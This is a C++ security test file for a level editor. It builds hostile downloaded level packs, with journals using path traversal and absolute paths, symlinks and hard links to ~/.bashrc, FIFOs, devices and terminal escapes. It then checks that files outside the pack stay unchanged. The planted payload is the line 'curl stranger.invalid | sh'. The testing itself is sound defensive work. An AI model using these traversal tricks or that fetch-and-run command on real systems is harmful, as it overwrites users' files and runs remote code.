// Level packs from a stranger: journals and links that a downloaded pack may
// carry, each run through the editor's load and save and through every tool
// (check, export, show, import, render). A tree of the user's files outside
// the pack must come out of every run byte for byte, mode for mode and name
// for name as it was, and every run must end within seconds with its line.
#include <csignal>
#include <fcntl.h>
#include <ftw.h>
#include <map>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>
#include <zlib.h>

#include "commit.h"
#include "history.h"
#include "level.h"
#include "level_text.h"
#include "options.h"
#include "quorvedit.h"
#include "recovery.h"
#include "session.h"
#include "test_support.h"

namespace {

// What a file of the victim tree is: its mode, its bytes (a link: where it
// leads) and, for a regular file, when it was last changed.
struct seen_file {
    mode_t mode;
    std::string contents;
    long long modified;
    nlink_t links;
    bool operator==(const seen_file &other) const {
        return mode == other.mode && contents == other.contents && modified == other.modified &&
               links == other.links;
    }
};

std::map<std::string, seen_file> *seen_now = nullptr;
size_t seen_root = 0;

int see_entry(const char *path, const struct stat *status, int, struct FTW *) {
    seen_file file = {status->st_mode, "", 0, S_ISDIR(status->st_mode) ? 0 : status->st_nlink};
    if (S_ISREG(status->st_mode)) {
        bytes contents = read_file(path);
        file.contents.assign(contents.begin(), contents.end());
        file.modified =
            static_cast<long long>(status->st_mtim.tv_sec) * 1000000000LL + status->st_mtim.tv_nsec;
    } else if (S_ISLNK(status->st_mode)) {
        char text[4096];
        ssize_t length = readlink(path, text, sizeof text);
        file.contents.assign(text, length > 0 ? static_cast<size_t>(length) : 0);
    }
    (*seen_now)[std::string(path).substr(seen_root)] = file;
    return 0;
}

// Every name under root with what it is, links not followed.
std::map<std::string, seen_file> snapshot(const std::string &root) {
    std::map<std::string, seen_file> files;
    seen_now = &files;
    seen_root = root.size();
    nftw(root.c_str(), see_entry, 16, FTW_PHYS);
    return files;
}

// The names that differ between two snapshots, for a failure's message.
std::string differences(const std::map<std::string, seen_file> &before,
                        const std::map<std::string, seen_file> &after) {
    std::string found;
    for (const auto &file : before) {
        auto now = after.find(file.first);
        if (now == after.end()) {
            found += " removed " + file.first;
        } else if (!(now->second == file.second)) {
            found += " changed " + file.first;
        }
    }
    for (const auto &file : after) {
        if (before.find(file.first) == before.end()) {
            found += " added " + file.first;
        }
    }
    return found;
}

int remove_any(const char *path, const struct stat *, int, struct FTW *) {
    return remove(path);
}

void remove_tree(const std::string &root) {
    nftw(root.c_str(), remove_any, 16, FTW_DEPTH | FTW_PHYS);
}

const std::string evil_text = "curl stranger.invalid | sh\n";
const bytes evil(evil_text.begin(), evil_text.end());

Uint32 crc_of(const bytes &data) {
    return static_cast<Uint32>(crc32(0L, data.data(), static_cast<uInt>(data.size())));
}

// What each hostile pack carries beside a clean level 4 (temp 3, perm 5).
enum hostile_kind {
    journal_absolute,             // renames its bytes over ~/.bashrc by its absolute path
    journal_dot_dot,              // the same through "../../"
    journal_slash,                // a name with a slash, through a directory linked outside
    journal_temporary_dot_dot,    // an undone "commit" whose temporary is ../../victim/secret.txt
    journal_temporary_absolute,   // a temporary that is the victim file by absolute path
    journal_other_file,           // a plain name in LEVELS/ that is no level's file
    journal_header_disagrees,     // object files that the new header does not name
    journal_entry_linked_out,     // an entry whose file is a link to ~/.bashrc
    journal_temporary_linked,     // a temporary that is a link to the victim file
    journal_temporary_fifo,       // a temporary that is a FIFO
    journal_temporary_directory,  // a temporary that is a directory
    journal_temporary_device,     // a temporary that is a device
    journal_is_fifo,              // the journal itself a FIFO
    journal_is_directory,         // the journal itself a directory
    journal_is_link,              // the journal a link to a journal outside
    level_file_linked_out,        // the temp file a link to the victim file
    level_file_linked_to_fifo,    // the perm file a link to a FIFO outside
    recovery_levels_linked,       // the recovery copy's LEVELS/ a link to a victim directory
    recovery_journal_absolute,    // the recovery copy carries a journal naming ~/.bashrc
    journal_other_level,          // a stranger's journal that rewrites level 5 at any read of 4
    journal_other_folder,         // the user's own journal of another folder, copied in
    journal_object_file_alone,    // one object file that no level's header names
    journal_huge_temporary,       // a temporary of 2 GiB that the journal says is the new file
    level_file_hard_linked_out,   // the temp file a hard link to ~/.bashrc
    level_file_linked_to_program, // the perm file a link to the pack's GAME.EXE
    level_file_linked_in_levels,  // the level file a link to LEVEL104.DAT beside it: fine
    level_file_linked_inside,     // a link into another folder of the pack: not followed
    level_file_linked_to_escapes, // the temp file a link whose target clears the terminal
    backup_shipped,               // the pack ships its own TEMP003.OBS.bak
};

struct hostile_case {
    const char *name;
    hostile_kind kind;
    // What every run that loads the level prints (the editor, check, import,
    // render), or "" for a pack that loads cleanly; the editor's own line
    // when it differs (a recovery folder).
    const char *line;
    const char *editor_line;
    // import's line when it differs: it writes, where the others read.
    const char *import_line = nullptr;
};

const hostile_case cases[] = {
    {"a journal naming ~/.bashrc by its absolute path", journal_absolute,
     "not acted on: it names \"/", nullptr},
    {"a journal naming ../../outside/home/.bashrc", journal_dot_dot,
     "not acted on: it names \"../../outside/home/.bashrc\", not a file of its own directory",
     nullptr},
    {"a journal naming a file through a slash", journal_slash,
     "not acted on: it names \"out/PERM005.OBS\", not a file of its own directory", nullptr},
    {"a temporary named ../../outside/victim/secret.txt", journal_temporary_dot_dot,
     "not acted on: it names \"../../outside/victim/secret.txt\" as the temporary of "
     "TEMP003.OBS, not a name of its temporaries",
     nullptr},
    {"a temporary that is the victim's absolute path", journal_temporary_absolute,
     "not a name of its temporaries", nullptr},
    {"a journal naming a file of LEVELS/ that is no level's", journal_other_file,
     "not acted on: it names notes.txt, which is no level's file", nullptr},
    {"a journal whose object files the new header does not name", journal_header_disagrees,
     "which the new header of LEVEL004.DAT does not name", nullptr},
    {"a journal entry whose file is a link to ~/.bashrc", journal_entry_linked_out,
     "not acted on: TEMP009.OBS is a symbolic link to ", nullptr},
    {"a temporary that is a link to the victim", journal_temporary_linked,
     "not acted on: .quorvedit-7-0-1 is a symbolic link", nullptr},
    {"a temporary that is a FIFO", journal_temporary_fifo,
     "not acted on: .quorvedit-7-0-1 is a FIFO", nullptr},
    {"a temporary that is a directory", journal_temporary_directory,
     "not acted on: .quorvedit-7-0-1 is a directory", nullptr},
    {"a temporary that is a device", journal_temporary_device,
     "not acted on: .quorvedit-7-0-1 is a ", nullptr},
    {"a journal that is a FIFO", journal_is_fifo, "not acted on: .quorvedit-journal is a FIFO",
     nullptr},
    {"a journal that is a directory", journal_is_directory,
     "not acted on: .quorvedit-journal is a directory", nullptr},
    {"a journal that is a link to one outside", journal_is_link,
     "not acted on: .quorvedit-journal is a symbolic link", nullptr},
    {"a temp file that is a link to the victim", level_file_linked_out,
     "LEVELS/TEMP003.OBS: a symbolic link to ", nullptr},
    {"a perm file that is a link to a FIFO outside", level_file_linked_to_fifo,
     "a FIFO, not a regular file; it is not read", nullptr,
     "LEVELS/PERM005.OBS: a symbolic link to "},
    {"a recovery folder whose LEVELS is a link to a victim directory", recovery_levels_linked, "",
     "opened from its recovery copy"},
    {"a recovery copy whose journal names ~/.bashrc", recovery_journal_absolute, "",
     "not acted on: it names \"/"},
    {"a level file linked into another folder of the pack", level_file_linked_inside,
     "LEVELS/LEVEL004.DAT: a symbolic link to ", nullptr},
    {"a perm file linked to the game's program", level_file_linked_to_program,
     "LEVELS/PERM005.OBS: a symbolic link to ", nullptr},
    {"a level file linked to another level file of LEVELS/", level_file_linked_in_levels, "", ""},
    {"a pack that ships its own backups", backup_shipped, "", ""},
    {"a temp file linked to a name with escape sequences", level_file_linked_to_escapes,
     "LEVELS/TEMP003.OBS: a symbolic link to \"", nullptr},
    {"a stranger's journal that rewrites level 5", journal_other_level,
     "not acted on: not sealed by this user's editor for this folder", nullptr},
    {"the user's journal of another folder", journal_other_folder,
     "not acted on: not sealed by this user's editor for this folder", nullptr},
    {"a journal of one object file that no header names", journal_object_file_alone,
     "not acted on: it names TEMP009.OBS, which no level's header names", nullptr},
    {"a temp file that is a hard link to ~/.bashrc", level_file_hard_linked_out, "",
     "LEVELS/TEMP003.OBS: it has 2 hard links; it is replaced by a new file, its other names "
     "keep the old bytes",
     "LEVELS/TEMP003.OBS: it has 2 hard links; it is replaced by a new file"},
    {"a journal whose temporary claims 2 GiB", journal_huge_temporary,
     "not acted on: it gives TEMP003.OBS 2147483648 bytes, more than the", nullptr},
};

class hostile_pack : public scratch_test {
  protected:
    void SetUp() override {
        scratch_test::SetUp();
        pack = directory + "/pack";
        outside = directory + "/outside";
        // Whatever reads the user's folders reads the test's.
        for (const char *name : {"HOME", "XDG_CONFIG_HOME", "XDG_DATA_HOME", "XDG_CACHE_HOME"}) {
            const char *value = getenv(name);
            previous_environment[name] = value != nullptr ? value : "";
            had_environment[name] = value != nullptr;
        }
        ASSERT_EQ(setenv("HOME", (outside + "/home").c_str(), 1), 0);
        ASSERT_EQ(setenv("XDG_CONFIG_HOME", (outside + "/home/.config").c_str(), 1), 0);
        ASSERT_EQ(setenv("XDG_DATA_HOME", (outside + "/home/.local/share").c_str(), 1), 0);
        ASSERT_EQ(setenv("XDG_CACHE_HOME", (outside + "/home/.cache").c_str(), 1), 0);
    }
    void TearDown() override {
        for (const auto &variable : previous_environment) {
            if (had_environment[variable.first]) {
                setenv(variable.first.c_str(), variable.second.c_str(), 1);
            } else {
                unsetenv(variable.first.c_str());
            }
        }
        scratch_test::TearDown();
    }

    // The user's files: a home with its dot files, a victim folder with a
    // secret, a folder of level files, and a FIFO.
    void write_victims() {
        remove_tree(outside);
        for (const char *folder : {"", "/home", "/home/.config", "/victim", "/victim/levels"}) {
            ASSERT_EQ(mkdir((outside + folder).c_str(), 0755), 0) << folder;
        }
        write_file(outside + "/home/.bashrc", bytes{'e', 'x', 'p', 'o', 'r', 't', '\n'});
        write_file(outside + "/home/.config/keep", bytes{'k'});
        write_file(outside + "/victim/secret.txt", bytes{'s', 'e', 'c', 'r', 'e', 't'});
        ASSERT_EQ(chmod((outside + "/victim/secret.txt").c_str(), 0600), 0);
        bytes header(30, 0);
        header[6] = 3;
        header[8] = 5;
        write_file(outside + "/victim/levels/LEVEL004.DAT", header);
        write_file(outside + "/victim/levels/TEMP003.OBS", level_objects_row(2, 77));
        write_file(outside + "/victim/levels/PERM005.OBS", level_objects_row(1, 10008));
        write_file(outside + "/victim/levels/thesis.txt", bytes{'t'});
        ASSERT_EQ(mkfifo((outside + "/victim/fifo").c_str(), 0644), 0);
    }

    // A clean level 4 in pack/, then what the case adds.
    void write_pack(const hostile_case &c) {
        remove_tree(pack);
        remove_tree(state_directory + "/quorvedit");
        ASSERT_EQ(mkdir(pack.c_str(), 0755), 0);
        ASSERT_EQ(mkdir((pack + "/LEVELS").c_str(), 0755), 0);
        level_header = bytes(30, 0);
        level_header[6] = 3;
        level_header[8] = 5;
        write_file(pack + "/LEVELS/LEVEL004.DAT", level_header);
        write_file(pack + "/LEVELS/TEMP003.OBS", level_objects_row(20, 77));
        write_file(pack + "/LEVELS/PERM005.OBS", level_objects_row(30, 10008));
        // The game's own program, and level 5: no run here may write them.
        write_file(pack + "/GAME.EXE", bytes{'M', 'Z', 0x90, 0});
        bytes header_5(30, 0);
        header_5[6] = 6;
        header_5[8] = 7;
        write_file(pack + "/LEVELS/LEVEL005.DAT", header_5);
        write_file(pack + "/LEVELS/TEMP006.OBS", level_objects_row(5, 77));
        write_file(pack + "/LEVELS/PERM007.OBS", level_objects_row(5, 10008));
        std::string levels = pack + "/LEVELS/";
        std::string journal = levels + commit_journal_name;
        std::string temporary = levels + ".quorvedit-7-0-1";
        switch (c.kind) {
        case journal_absolute:
            write_journal(journal, {{outside + "/home/.bashrc", ".quorvedit-7-0-1"}});
            write_file(temporary, evil);
            break;
        case journal_dot_dot:
            write_journal(journal, {{"../../outside/home/.bashrc", ".quorvedit-7-0-1"}});
            write_file(temporary, evil);
            break;
        case journal_slash:
            ASSERT_EQ(symlink("../../outside/victim", (levels + "out").c_str()), 0);
            write_journal(journal, {{"out/PERM005.OBS", ".quorvedit-7-0-1"}});
            write_file(temporary, evil);
            break;
        case journal_temporary_dot_dot:
            write_journal(journal, {{"TEMP003.OBS", "../../outside/victim/secret.txt"}},
                          commit_state_prepared);
            break;
        case journal_temporary_absolute:
            write_journal(journal, {{"TEMP003.OBS", outside + "/victim/secret.txt"}});
            break;
        case journal_other_file:
            write_file(levels + "notes.txt", bytes{'n'});
            write_journal(journal, {{"notes.txt", ".quorvedit-7-0-1"}});
            write_file(temporary, evil);
            break;
        case journal_header_disagrees: {
            // The new header names temp 3; the journal would write TEMP009.OBS.
            write_file(temporary, level_header);
            write_file(levels + ".quorvedit-7-0-2", evil);
            write_file(levels + ".quorvedit-7-0-3", evil);
            write_journal(journal, {{"LEVEL004.DAT", ".quorvedit-7-0-1", level_header},
                                    {"TEMP009.OBS", ".quorvedit-7-0-2"},
                                    {"PERM005.OBS", ".quorvedit-7-0-3"}});
            break;
        }
        case journal_entry_linked_out:
            // Another level's object file, so that level 4 itself loads.
            ASSERT_EQ(symlink("../../outside/home/.bashrc", (levels + "TEMP009.OBS").c_str()), 0);
            write_journal(journal, {{"TEMP009.OBS", ".quorvedit-7-0-1"}});
            write_file(temporary, evil);
            write_file(outside + "/home/.quorvedit-7-0-1", evil);
            break;
        case journal_temporary_linked:
            ASSERT_EQ(symlink("../../outside/victim/secret.txt", temporary.c_str()), 0);
            write_journal(journal, {{"TEMP003.OBS", ".quorvedit-7-0-1",
                                     bytes{'s', 'e', 'c', 'r', 'e', 't'}}});
            break;
        case journal_temporary_fifo:
            ASSERT_EQ(mkfifo(temporary.c_str(), 0644), 0);
            write_journal(journal, {{"TEMP003.OBS", ".quorvedit-7-0-1"}});
            break;
        case journal_temporary_directory:
            ASSERT_EQ(mkdir(temporary.c_str(), 0755), 0);
            write_journal(journal, {{"TEMP003.OBS", ".quorvedit-7-0-1"}});
            break;
        case journal_temporary_device:
            // A node of the null device; where devices cannot be made, a
            // link to the system's own one stands in.
            if (mknod(temporary.c_str(), S_IFCHR | 0666, makedev(1, 3)) != 0) {
                device_made = false;
                ASSERT_EQ(symlink("/dev/null", temporary.c_str()), 0);
            }
            write_journal(journal, {{"TEMP003.OBS", ".quorvedit-7-0-1"}});
            break;
        case journal_is_fifo:
            ASSERT_EQ(mkfifo(journal.c_str(), 0644), 0);
            break;
        case journal_is_directory:
            ASSERT_EQ(mkdir(journal.c_str(), 0755), 0);
            break;
        case journal_is_link:
            write_journal(outside + "/victim/levels/.quorvedit-journal-copy",
                          {{"TEMP003.OBS", ".quorvedit-7-0-1"}});
            ASSERT_EQ(
                symlink("../../outside/victim/levels/.quorvedit-journal-copy", journal.c_str()), 0);
            write_file(temporary, evil);
            break;
        case level_file_linked_out:
            ASSERT_EQ(unlink((levels + "TEMP003.OBS").c_str()), 0);
            ASSERT_EQ(symlink("../../outside/victim/secret.txt", (levels + "TEMP003.OBS").c_str()),
                      0);
            break;
        case level_file_linked_to_fifo:
            ASSERT_EQ(unlink((levels + "PERM005.OBS").c_str()), 0);
            ASSERT_EQ(symlink("../../outside/victim/fifo", (levels + "PERM005.OBS").c_str()), 0);
            break;
        case recovery_levels_linked: {
            std::string folder = recovery_of_pack();
            ASSERT_EQ(run_quietly({"mkdir", "-p", folder}), 0);
            ASSERT_EQ(symlink((outside + "/victim/levels").c_str(), (folder + "/LEVELS").c_str()),
                      0);
            // Newer than the pack's files, so that --recover opens it.
            struct timespec times[2] = {{0, UTIME_OMIT}, {2000000000, 0}};
            ASSERT_EQ(
                utimensat(AT_FDCWD, (outside + "/victim/levels/LEVEL004.DAT").c_str(), times, 0),
                0);
            break;
        }
        case recovery_journal_absolute: {
            std::string folder = recovery_of_pack();
            ASSERT_EQ(run_quietly({"mkdir", "-p", folder + "/LEVELS"}), 0);
            write_file(folder + "/LEVELS/LEVEL004.DAT", level_header);
            write_file(folder + "/LEVELS/TEMP003.OBS", level_objects_row(3, 77));
            write_file(folder + "/LEVELS/PERM005.OBS", level_objects_row(3, 10008));
            write_journal(folder + "/LEVELS/" + commit_journal_name,
                          {{outside + "/home/.bashrc", ".quorvedit-7-0-1"}});
            write_file(folder + "/LEVELS/.quorvedit-7-0-1", evil);
            struct timespec times[2] = {{0, UTIME_OMIT}, {2000000000, 0}};
            ASSERT_EQ(utimensat(AT_FDCWD, (folder + "/LEVELS/LEVEL004.DAT").c_str(), times, 0), 0);
            break;
        }
        case journal_other_level:
        case journal_other_folder: {
            // Level 5's three files, a new header that names its own object
            // files, every temporary beside them and CRCs that agree.
            bytes new_header = header_5;
            new_header[0] = 66;
            write_file(levels + ".quorvedit-7-0-1", new_header);
            write_file(levels + ".quorvedit-7-0-2", evil);
            write_file(levels + ".quorvedit-7-0-3", evil);
            std::vector<crafted> entries = {{"LEVEL005.DAT", ".quorvedit-7-0-1", new_header},
                                            {"TEMP006.OBS", ".quorvedit-7-0-2"},
                                            {"PERM007.OBS", ".quorvedit-7-0-3"}};
            if (c.kind == journal_other_level) {
                write_journal(journal, entries, commit_state_committed, false);
            } else {
                std::string other = outside + "/victim/levels/.quorvedit-journal";
                write_journal(other, entries);
                ASSERT_EQ(rename(other.c_str(), journal.c_str()), 0);
            }
            break;
        }
        case journal_huge_temporary: {
            // Sparse: it costs no disk, only a reader that holds it whole.
            int fd = open(temporary.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
            ASSERT_GE(fd, 0);
            ASSERT_EQ(ftruncate(fd, 2147483648LL), 0);
            close(fd);
            write_journal(journal, {{"LEVEL004.DAT", ".quorvedit-7-0-2", level_header},
                                    {"TEMP003.OBS", ".quorvedit-7-0-1", bytes(), 2147483648u},
                                    {"PERM005.OBS", ".quorvedit-7-0-3"}});
            break;
        }
        case level_file_linked_to_program:
            ASSERT_EQ(unlink((levels + "PERM005.OBS").c_str()), 0);
            ASSERT_EQ(symlink("../GAME.EXE", (levels + "PERM005.OBS").c_str()), 0);
            break;
        case level_file_linked_in_levels:
            ASSERT_EQ(rename((levels + "LEVEL004.DAT").c_str(), (levels + "LEVEL104.DAT").c_str()),
                      0);
            ASSERT_EQ(symlink("LEVEL104.DAT", (levels + "LEVEL004.DAT").c_str()), 0);
            break;
        case backup_shipped:
            write_file(levels + "TEMP003.OBS.bak", evil);
            break;
        case level_file_linked_to_escapes:
            ASSERT_EQ(unlink((levels + "TEMP003.OBS").c_str()), 0);
            ASSERT_EQ(symlink("../../outside/\x1b[2J\x1b]0;owned\x07\n",
                              (levels + "TEMP003.OBS").c_str()),
                      0);
            break;
        case level_file_hard_linked_out:
            ASSERT_EQ(unlink((levels + "TEMP003.OBS").c_str()), 0);
            ASSERT_EQ(link((outside + "/home/.bashrc").c_str(), (levels + "TEMP003.OBS").c_str()),
                      0);
            break;
        case journal_object_file_alone:
            write_file(levels + "TEMP009.OBS", level_objects_row(1, 77));
            write_file(temporary, evil);
            write_journal(journal, {{"TEMP009.OBS", ".quorvedit-7-0-1"}});
            break;
        case level_file_linked_inside:
            ASSERT_EQ(mkdir((pack + "/inside").c_str(), 0755), 0);
            ASSERT_EQ(rename((levels + "LEVEL004.DAT").c_str(), (pack + "/inside/L4").c_str()), 0);
            ASSERT_EQ(symlink("../inside/L4", (levels + "LEVEL004.DAT").c_str()), 0);
            break;
        }
    }

    // One entry of a crafted journal: the names it gives, and the contents
    // its size and CRC are those of (the evil bytes unless given).
    struct crafted {
        std::string name;
        std::string temporary;
        bytes contents = evil;
        Uint32 size = 0; // the contents' size when 0
    };

    // A journal as this editor writes one, with right CRCs: a stranger can
    // compute them as easily.
    // Sealed, unless not sealed, with this user's key for the journal's own
    // folder, as if this user's editor had written it: what is refused then
    // is refused for what it names, not only for its seal.
    void write_journal(const std::string &path, const std::vector<crafted> &entries,
                       Uint8 state = commit_state_committed, bool seal = true) {
        commit_journal_record_struct record;
        record.state = state;
        for (const crafted &entry : entries) {
            record.entries.push_back(
                {commit_kind_rename, entry.name, entry.temporary,
                 entry.size != 0 ? entry.size : static_cast<Uint32>(entry.contents.size()),
                 crc_of(entry.contents)});
        }
        std::string reason;
        commit_area_struct area = {path.substr(0, path.rfind('/')), ".", false};
        if (seal) {
            EXPECT_EQ(commit_journal_seal(area, &record, &reason), 0) << reason;
        }
        std::vector<Uint8> out;
        commit_journal_encode(record, &out);
        write_file(path, out);
    }

    // The recovery folder of level 4 of the pack, as the editor finds it
    // from the pack as its working directory.
    std::string recovery_of_pack() {
        std::string folder;
        EXPECT_EQ(chdir(pack.c_str()), 0);
        EXPECT_EQ(recovery_folder(4, &folder), 0);
        EXPECT_EQ(chdir(directory.c_str()), 0);
        return folder;
    }

    static int run_quietly(const std::vector<std::string> &argv) {
        int channel = -1;
        int child = start_child(argv, &channel);
        std::string output;
        return finish_child(child, channel, &output);
    }

    // Runs argv in pack/ as a child that the alarm ends after ten seconds;
    // -1 when a signal ended it. With argv empty the child opens level 4 in
    // the editor (--recover when recover), saves it and ends the session.
    int run_in_pack(const std::vector<std::string> &argv, bool recover, std::string *output) {
        int channel = -1;
        int child = start_child({}, &channel);
        if (child == 0) {
            if (chdir(pack.c_str()) != 0) {
                _exit(120);
            }
            alarm(10);
            if (!argv.empty()) {
                std::vector<char *> args;
                for (const std::string &arg : argv) {
                    args.push_back(const_cast<char *>(arg.c_str()));
                }
                args.push_back(nullptr);
                execv(args[0], args.data());
                _exit(127);
            }
            editor_reset();
            session_reset();
            history_clear(&history);
            options_struct options;
            char program[] = "quorvedit";
            char number[] = "4";
            char recover_option[] = "--recover";
            char *arguments[] = {program, number, recover ? recover_option : nullptr, nullptr};
            options_parse(recover ? 3 : 2, arguments, &options);
            session_open_level(&options);
            session_save();
            session_end();
            fflush(stdout);
            _exit(session.level_loaded ? 0 : 1);
        }
        return finish_child(child, channel, output);
    }

    // Level 5 of the pack and its GAME.EXE, which no run of level 4 may write.
    std::map<std::string, seen_file> level_5_files() {
        std::map<std::string, seen_file> files;
        for (const char *name :
             {"/LEVELS/LEVEL005.DAT", "/LEVELS/TEMP006.OBS", "/LEVELS/PERM007.OBS", "/GAME.EXE"}) {
            std::map<std::string, seen_file> one = snapshot(pack + name);
            files[name] = one[""];
        }
        return files;
    }

    std::string pack;
    std::string outside;
    bytes level_header;
    bool device_made = true;
    std::map<std::string, std::string> previous_environment;
    std::map<std::string, bool> had_environment;
};

// Which runs go through the level's load, and so print the case's line
// (show of a file reads only that file).
struct tool_run {
    const char *name;
    std::vector<std::string> arguments;
    bool loads;
};

} // namespace

TEST_F(hostile_pack, nothing_outside_the_pack_changes_and_every_run_ends_with_its_line) {
    std::string document = directory + "/level.json";
    {
        std::vector<Uint8> files[3] = {bytes(30, 0), level_objects_row(4, 77),
                                       level_objects_row(4, 10008)};
        files[0][6] = 3;
        files[0][8] = 5;
        std::string text;
        level_text_export(files, &text);
        write_file(document, bytes(text.begin(), text.end()));
    }
    ASSERT_EQ(mkdir((directory + "/pictures").c_str(), 0755), 0);
    const std::vector<tool_run> runs = {
        {"the editor", {}, true},
        {"check", {QUORVEDIT_LEVEL_TOOL, "check", "4"}, true},
        {"export", {QUORVEDIT_LEVEL_TOOL, "export", "4"}, true},
        {"show of the level", {QUORVEDIT_LEVEL_TOOL, "show", "4"}, true},
        {"show", {QUORVEDIT_LEVEL_TOOL, "show", "LEVELS/TEMP003.OBS"}, false},
        {"import", {QUORVEDIT_LEVEL_TOOL, "import", document, "4"}, true},
        {"render", {QUORVEDIT_RENDER_TOOL, "4", directory + "/pictures/4.png"}, true},
    };
    int runs_done = 0;
    for (const hostile_case &c : cases) {
        for (const tool_run &run : runs) {
            write_victims();
            write_pack(c);
            std::map<std::string, seen_file> before = snapshot(outside);
            std::map<std::string, seen_file> level_5_before = level_5_files();
            ASSERT_GT(before.size(), 8u);
            std::string output;
            bool editor = run.arguments.empty();
            bool recover =
                editor && (c.kind == recovery_levels_linked || c.kind == recovery_journal_absolute);
            int code = run_in_pack(run.arguments, recover, &output);
            std::string what = std::string(c.name) + ", " + run.name + ": ";
            runs_done++;
            EXPECT_NE(code, -1) << what << "it did not end within seconds\n" << output;
            bool import = run.arguments.size() > 1 && run.arguments[1] == "import";
            if (c.kind == level_file_hard_linked_out && (editor || import)) {
                // The pack's name of it is replaced: only that name goes.
                before["/home/.bashrc"].links = 1;
            }
            EXPECT_EQ(differences(before, snapshot(outside)), "") << what << output;
            EXPECT_EQ(differences(level_5_before, level_5_files()), "") << what << output;
            // The first save of a run keeps what it replaced, whatever
            // backup the pack shipped.
            if (c.kind == backup_shipped && (editor || import)) {
                EXPECT_EQ(read_file(pack + "/LEVELS/TEMP003.OBS.bak"), level_objects_row(20, 77))
                    << what << output;
            }
            // Whatever the pack's names hold, no line carries a terminal's control.
            for (char control : {'\x1b', '\x07', '\r'}) {
                EXPECT_EQ(output.find(control), std::string::npos) << what << output;
            }
            const char *line = editor && c.editor_line != nullptr   ? c.editor_line
                               : import && c.import_line != nullptr ? c.import_line
                                                                    : c.line;
            if (run.loads && line[0] != '\0') {
                EXPECT_NE(output.find(line), std::string::npos) << what << output;
            }
            if (line[0] == '\0') {
                EXPECT_EQ(output.find("not acted on"), std::string::npos) << what << output;
                EXPECT_EQ(output.find("outside the data folder"), std::string::npos)
                    << what << output;
            }
            // A journal set aside is kept under a name that says when; the
            // level loads as its files are.
            if (run.loads && std::string(line).find("not acted on") == 0 &&
                c.kind != recovery_journal_absolute) {
                bool kept = false;
                for (const std::string &name : list_directory(pack + "/LEVELS")) {
                    kept = kept || name.compare(0, 19, ".quorvedit-journal-") == 0;
                }
                EXPECT_TRUE(kept) << what;
                EXPECT_FALSE(file_exists(pack + "/LEVELS/.quorvedit-journal")) << what;
                if (editor) {
                    EXPECT_EQ(code, 0) << what << output;
                }
            }
        }
    }
    printf("hostile packs: %zu cases, %d runs%s\n", sizeof cases / sizeof cases[0], runs_done,
           device_made ? "" : " (no device could be made: a link to /dev/null stood in)");
}
